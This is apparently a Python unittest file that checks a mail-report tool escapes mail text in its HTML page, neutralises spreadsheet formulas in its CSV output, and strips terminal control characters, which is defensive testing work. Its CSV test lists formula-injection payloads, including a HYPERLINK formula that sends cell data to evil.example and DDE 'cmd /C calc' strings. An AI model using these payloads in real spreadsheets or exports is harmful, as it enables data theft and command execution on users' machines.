"""The outputs (page, csv_output, table, safe_text): every place where the
page shows text from a mail escapes it, CSV cells cannot run in a
spreadsheet, the terminal gets no control characters, long chart labels are
shortened, not cut off.

Usage: render_test.py [unittest args]
"""
import csv
import os
import re
import sys
import unittest

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import mailfixtures as fx  # noqa: E402
from tarnwick_reports import page, safe_text  # noqa: E402


def token(place):
    return f'<i class="x" id="{place}">'


def escaped(place):
    return f"&lt;i class=&quot;x&quot; id=&quot;{place}&quot;&gt;"


def markup_mailbox(folder):
    """A Maildir in which each place the page shows carries markup of its
    own: (maildir, the places)."""
    log = fx.setup_log(error=1720, extra="beside the failing step " + token("excerpt")).replace(
        "There is a problem", "There is a problem " + token("title")) + "far away " + token("full-log") + "\r\n"
    log = "\r\n".join(["line"] * 40) + "\r\n" + log
    mails = [
        (token("file-name"), fx.report("TW:5230  OS:10.0  ExitCode:1603 (Error:1720)", log.encode(),
                                       extra_headers=[f"Message-ID: <{token('message-id')}@x>"])),
        ("charset", fx.report("TW:5230  OS:10.0  ExitCode:1618", b"log\r\n",
                              charset="x-" + token("charset"), date="Sat, 12 Dec 2026 15:00:00 +0000")),
        ("old", fx.report("TW:5230  Broken " + token("oldest-subject"), b"log\r\n",
                          date="Thu, 10 Dec 2026 15:00:00 +0000")),
        ("middle", fx.report("TW:5230  Broken " + token("listed-subject"), b"log\r\n",
                             date="Fri, 11 Dec 2026 15:00:00 +0000")),
        ("new", fx.report("TW:5230  Broken " + token("newest-subject"), b"log\r\n",
                          date="Sat, 12 Dec 2026 15:00:00 +0000")),
    ]
    maildir = fx.write_maildir(os.path.join(folder, "Maildir"), mails)
    os.mkfifo(os.path.join(maildir, "new", token("unread-name")))
    places = ["file-name", "message-id", "title", "excerpt", "full-log", "charset", "oldest-subject",
              "listed-subject", "newest-subject", "unread-name"]
    return maildir, places


class Page(fx.FolderTest):
    def test_every_place_with_text_from_a_mail_escapes_it(self):
        maildir, places = markup_mailbox(self.folder)
        html_path = os.path.join(self.folder, "r.html")
        result = fx.run_tool(maildir, "--html", html_path)
        self.assertEqual(result.returncode, 0, result.stderr)
        with open(html_path, encoding="utf-8") as f:
            text = f.read()
        self.assertNotIn('<i class="x"', text)
        for place in places:
            with self.subTest(place=place):
                self.assertIn(escaped(place), text)
        # Each place in the element that shows it.
        self.assertRegex(text, r'<h2>[^\n]*<span class="error-text">[^<]*' + re.escape(escaped("title")))
        self.assertRegex(text, r'(?s)<pre class="excerpt">(?:(?!</pre>).)*' + re.escape(escaped("excerpt")))
        self.assertRegex(text, r'<code class="message-id">[^<]*' + re.escape(escaped("message-id")))
        self.assertRegex(text, r'<div class="meta unreadable">[^\n]*' + re.escape(escaped("listed-subject")))
        self.assertRegex(text, r'<div class="example"><div class="meta">[^\n]*<code class="subject">[^<]*'
                         + re.escape(escaped("newest-subject")))
        self.assertRegex(text, r'<ul class="unread"><li>[^<]*' + re.escape(escaped("unread-name")))

    def test_long_chart_labels_are_shortened_with_the_whole_label_as_tooltip(self):
        label = "ExitCode:1603  Error:1720 " + "very long " * 30
        svg = page.bar_chart([(label, 7), ("short", 3)], "chart", label_width=300)
        texts = re.findall(r'text-anchor="end">([^<]*)</text>', svg)
        self.assertEqual(texts[1], "short")
        self.assertTrue(texts[0].endswith("…") and len(texts[0]) * 7 <= 300, texts[0])
        self.assertIn(f"<title>{label}: 7</title>", svg)


class Csv(fx.FolderTest):
    def test_cells_a_spreadsheet_would_run_are_inert(self):
        formulas = ['=HYPERLINK("http://evil.example/?"&A1,"click")', "=cmd|' /C calc'!A0", "@SUM(1+1)*cmd|'/C calc'!A0",
                    "+1+1", "-2+3", "\t=1+1"]
        mails = [(f"f{i}", fx.report("TW:5230  OS:10.0  ExitCode:1603", b"log\r\n",
                                     extra_headers=[f"Message-ID: {text}"])) for i, text in enumerate(formulas)]
        mails.append(("=1+1 name", fx.report("TW:-5  OS:-1.0  ExitCode:-1603 (Error:-5)",
                                             fx.setup_log(error=-5).replace("There is", "=1+2 There is").encode())))
        mails.append(("tab", fx.report("\tTW:5230 =1+1", b"log\r\n")))
        maildir = fx.write_maildir(os.path.join(self.folder, "Maildir"), mails)
        csv_path = os.path.join(self.folder, "r.csv")
        result = fx.run_tool(maildir, "--csv", csv_path)
        self.assertEqual(result.returncode, 0, result.stderr)
        with open(csv_path, newline="", encoding="utf-8") as f:
            rows = list(csv.DictReader(f))
        self.assertEqual(len(rows), len(mails))
        text_columns = ("message", "message_id", "subject", "body_notes", "machine", "setup_error_text")
        for row in rows:
            for column in text_columns:
                with self.subTest(column=column, value=row[column]):
                    self.assertFalse(row[column].startswith(("=", "+", "-", "@", "\t", "\r")))
        ids = [row["message_id"] for row in rows if row["message_id"]]
        self.assertEqual(len(ids), len(formulas))
        for text in formulas[:5]:
            self.assertIn("'" + text, ids)
        negative = next(row for row in rows if row["product"] == "-5")
        # The subject's numbers stay numbers.
        self.assertEqual((negative["exit_code"], negative["setup_error"], negative["system"]), ("-1603", "-5", "-1.0"))
        self.assertEqual(negative["setup_error_text"], "'=1+2 There is a problem with this Windows Installer package.")


class SafeText(unittest.TestCase):
    def test_table(self):
        # (function, input, output)
        table = [
            (safe_text.csv_cell, "=1+1", "'=1+1"),
            (safe_text.csv_cell, "plain", "plain"),
            (safe_text.csv_cell, "\r=1+1", "'\r=1+1"),
            (safe_text.csv_cell, "\t@x", "'\t@x"),
            (safe_text.csv_cell, "a=1", "a=1"),
            (safe_text.csv_cell, -1603, -1603),
            (safe_text.csv_cell, "\ud800x", "\ufffdx"),
            (safe_text.for_terminal, "\x1b]0;title\x07red\x1b[31m", "\\x1b]0;title\\x07red\\x1b[31m"),
            (safe_text.for_terminal, "abc\u202edcba", "abc\\u202edcba"),
            (safe_text.for_terminal, "caf\u00e9 \u65e5\u672c", "caf\u00e9 \u65e5\u672c"),
            (safe_text.for_terminal, "\x9b2J", "\\x9b2J"),
            (safe_text.clean, "a\udc80b\ud800", "a\ufffdb\ufffd"),
        ]
        for function, value, expected in table:
            with self.subTest(function=function.__name__, value=value):
                self.assertEqual(function(value), expected)


if __name__ == "__main__":
    unittest.main(verbosity=2)
